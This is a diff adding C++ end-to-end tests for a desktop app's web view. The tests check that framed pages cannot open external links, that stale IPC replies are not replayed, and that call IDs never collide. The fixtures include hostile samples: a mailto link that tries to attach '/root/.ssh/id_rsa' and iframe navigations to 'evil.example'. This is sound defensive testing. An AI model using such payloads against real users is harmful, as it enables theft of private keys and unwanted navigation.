@@ -311,6 +311,187 @@ TEST_F(Callers, OnlyTheUsersOwnNavigationsReachTheDesktop) {
   }
 }
 
+// Each way a frame was once seen to reach the desktop's opener, with the
+// user's real clicks around it: a frame's own link after a click on the
+// page, its links to the top window and to a new one, the site's click
+// handler making a sandboxed frame navigate or adding a frame of another
+// site, a frame that navigates from a timer as it loses the focus, and a
+// frame's link to a page of the site that redirects elsewhere. None opens
+// anything. The user's own clicks on the page's links to another site, to
+// a mail address and to a page of the site that redirects to another site
+// do; a mail address that asks for a file does not.
+TEST_F(Callers, NoFrameReachesTheDesktopWhateverTheUserClicks) {
+  const std::string attach = "mailto:victim@example.org?attach=/root/.ssh/id_rsa&subject=hi";
+  server.redirect("/go", "https://example.org/redirected");
+  server.redirect("/frame-go", "https://evil.example/frame-redirect");
+  server.page("/chat", page(with(R"JS(
+    const place = (element, x, y) => {
+      element.style.cssText = 'position:fixed;left:' + x + 'px;top:' + y + 'px;width:250px;height:120px;' +
+        'border:0;margin:0;padding:0;display:block;background:#ddd'
+      document.body.append(element)
+      return element
+    }
+    const fill = ' style="display:block;width:100%;height:100vh;margin:0;background:#bbb" '
+    const frame = (name, sandbox, x, y, body, script) => {
+      const f = document.createElement('iframe')
+      f.sandbox = sandbox
+      f.srcdoc = '<!doctype html><body style="margin:0">' + body + '<script>' + script +
+        ';parent.postMessage({ frame: ' + JSON.stringify(name) + ', r: true }, "*")<\/script>'
+      return place(f, x, y)
+    }
+    const link = (href, x, y) => {
+      const a = document.createElement('a')
+      a.href = href
+      a.textContent = href
+      return place(a, x, y)
+    }
+    const button = (x, y, onclick) => {
+      const b = place(document.createElement('button'), x, y)
+      b.onclick = onclick
+      return b
+    }
+    const ready = fromFrames(6)
+    place(document.createElement('div'), 0, 0)
+    frame('self', 'allow-scripts', 300, 0, '<a' + fill + 'href="https://evil.example/self">x</a>', '')
+    frame('top', 'allow-scripts allow-top-navigation-by-user-activation', 600, 0,
+          '<a' + fill + 'target="_top" href="https://evil.example/top">x</a>', '')
+    frame('blank', 'allow-scripts allow-popups', 900, 0,
+          '<a' + fill + 'target="_blank" href="https://evil.example/blank">x</a>', '')
+    const posted = frame('posted', 'allow-scripts', 1200, 700, '',
+                         'onmessage = () => { location.href = "https://evil.example/posted" }')
+    button(0, 200, () => posted.contentWindow.postMessage('go', '*'))
+    button(300, 200, () => {
+      const added = document.createElement('iframe')
+      added.src = 'https://evil.example/appended'
+      document.body.append(added)
+    })
+    frame('blur', 'allow-scripts', 600, 200, '<div' + fill + '></div>',
+          'onblur = () => { setTimeout(() => { location.href = ATTACH }, 300);' +
+          ' setTimeout(() => { location.href = "https://evil.example/blurred" }, 600) }'
+            .replace('ATTACH', JSON.stringify(ATTACH)))
+    frame('redirect', 'allow-scripts', 900, 200, '<a' + fill + 'href="' + ORIGIN + '/frame-go">x</a>', '')
+    link('https://example.org/clicked', 0, 400)
+    link('mailto:someone@example.org?subject=hi', 300, 400)
+    link(ATTACH, 600, 400)
+    link('/go', 900, 400)
+    ready.then(() => setTimeout(() => report('ready', true), 500))
+  )JS",
+                                 {{"ATTACH", json(attach).dump()}, {"ORIGIN", json(kOrigin).dump()}})));
+  Program program(OV_E2E_PROGRAM, sandbox);
+  ASSERT_TRUE(server.report("ready")) << program.stderr_text();
+  std::this_thread::sleep_for(300ms);  // let the window settle before clicking it
+  // Where each part lies, by its centre.
+  const std::pair<int, int> page_spot{125, 60}, own_link{425, 60}, to_top{725, 60}, to_blank{1025, 60};
+  const std::pair<int, int> post_button{125, 260}, add_button{425, 260}, blurred{725, 260}, redirected{1025, 260};
+  const std::pair<int, int> other_site{125, 460}, mail{425, 460}, mail_attach{725, 460}, site_redirect{1025, 460};
+  auto at = [&](std::pair<int, int> spot) {
+    ASSERT_TRUE(click(program, spot.first, spot.second));
+    std::this_thread::sleep_for(300ms);
+  };
+  for (auto in_frame : {own_link, to_top, to_blank, redirected}) {
+    at(page_spot);
+    at(in_frame);
+  }
+  at(post_button);
+  at(add_button);
+  at(blurred);    // the frame takes the focus...
+  at(page_spot);  // ...and loses it: its timers navigate
+  std::this_thread::sleep_for(1s);
+  at(mail_attach);
+  std::this_thread::sleep_for(1s);
+  EXPECT_EQ(sandbox.opened(), std::vector<std::string>{}) << "a frame or an attachment reached the desktop";
+
+  for (auto own : {other_site, mail, site_redirect}) at(own);
+  const std::vector<std::string> expected = {"https://example.org/clicked", "mailto:someone@example.org?subject=hi",
+                                             "https://example.org/redirected"};
+  for (int i = 0; i < 200 && sandbox.opened().size() < expected.size(); ++i) std::this_thread::sleep_for(50ms);
+  std::this_thread::sleep_for(500ms);
+  EXPECT_EQ(sandbox.opened(), expected);
+  EXPECT_EQ(std::ranges::count_if(server.requests(), [](const Request& r) { return r.target == "/chat"; }), 1)
+      << "the page was left";
+}
+
+// A later page load that sends a call with an earlier load's callback and
+// error numbers, its command and the key of its own load runs that call
+// afresh: it does not get the earlier load's kept reply.
+TEST_F(Callers, AnotherPageLoadNeverGetsAnEarlierLoadsReply) {
+  std::ofstream(folder + "/notes.txt") << "the private notes";
+  server.page("/chat", page(with(R"JS(
+    ;(async () => {
+      const read = (path) => settle(__OV__.fs.readTextFile(path))
+      if (!sessionStorage.getItem('ids')) {
+        // Note the numbers the library gives the read.
+        let ids
+        const libraryFetch = window.fetch
+        window.fetch = (url, init) => {
+          const h = new Headers(init && init.headers)
+          if (String(url).includes('read_text_file')) ids = [Number(h.get('Ov-Callback')), Number(h.get('Ov-Error'))]
+          return libraryFetch(url, init)
+        }
+        const first = await read(FOLDER + '/notes.txt')
+        sessionStorage.setItem('ids', JSON.stringify(ids))
+        sessionStorage.setItem('first', JSON.stringify(first))
+        location.reload()
+        return
+      }
+      await settle(__OV__.path.normalize('/a'))  // learns this load's key
+      const [callback, error] = JSON.parse(sessionStorage.getItem('ids'))
+      const r = { first: JSON.parse(sessionStorage.getItem('first')) }
+      r.replayed = await new Promise((resolve) => {
+        I.callbacks.set(callback, (data) => resolve({ ok: data }))
+        I.callbacks.set(error, (data) => resolve({ err: data }))
+        window.ipc.postMessage(JSON.stringify({ cmd: 'plugin:fs|read_text_file', callback, error,
+          payload: { path: FOLDER + '/missing.txt' }, options: {}, __OV_INVOKE_KEY__: key }))
+      })
+      report('replayed', r)
+    })()
+  )JS",
+                                 {{"FOLDER", json(folder).dump()}})));
+  Program program(OV_E2E_PROGRAM, sandbox);
+  auto r = server.report("replayed");
+  ASSERT_TRUE(r) << program.stderr_text();
+  EXPECT_EQ((*r)["first"], json({{"ok", "the private notes"}})) << r->dump();
+  ASSERT_TRUE((*r)["replayed"].contains("err")) << "the earlier load's reply came back: " << r->dump();
+  EXPECT_NE((*r)["replayed"]["err"].get<std::string>().find("missing.txt"), std::string::npos) << r->dump();
+}
+
+// Every call settles, with its own reply, even when the page's random
+// source gives the same number again and again, and in a wave of 20,000
+// calls sent at once.
+TEST_F(Callers, EveryCallSettlesWithItsOwnReply) {
+  server.page("/chat", page(R"JS(
+    const real = crypto.getRandomValues.bind(crypto)
+    let first
+    crypto.getRandomValues = (array) => {
+      real(array)
+      if (first === undefined) first = array[0]
+      else array.fill(first)
+      return array
+    }
+    const within = (p, ms) => Promise.race([settle(p), new Promise((r) => setTimeout(() => r('unsettled'), ms))])
+    ;(async () => {
+      const r = {}
+      r.pair = await Promise.all([within(__OV__.path.normalize('/a'), 5000), within(__OV__.path.normalize('/b'), 5000)])
+      const count = 20000
+      const wave = []
+      for (let i = 0; i < count; i++) wave.push(within(__OV__.path.normalize('/w/' + i), 240000))
+      const got = await Promise.all(wave)
+      r.wave = { own: 0, other: 0, unsettled: 0 }
+      got.forEach((g, i) => {
+        if (g === 'unsettled') r.wave.unsettled++
+        else if (g.ok === '/w/' + i) r.wave.own++
+        else r.wave.other++
+      })
+      report('calls', r)
+    })()
+  )JS"));
+  Program program(OV_E2E_PROGRAM, sandbox);
+  auto r = server.report("calls", 300s);
+  ASSERT_TRUE(r) << program.stderr_text();
+  EXPECT_EQ((*r)["pair"], json::parse(R"([{"ok": "/a"}, {"ok": "/b"}])")) << r->dump();
+  EXPECT_EQ((*r)["wave"], json({{"own", 20000}, {"other", 0}, {"unsettled", 0}}));
+}
+
 // A reply on the message transport that comes after its page has gone
 // does nothing in the page that followed, even one that put an object of
 // its own where the reply looks for the page's callbacks.
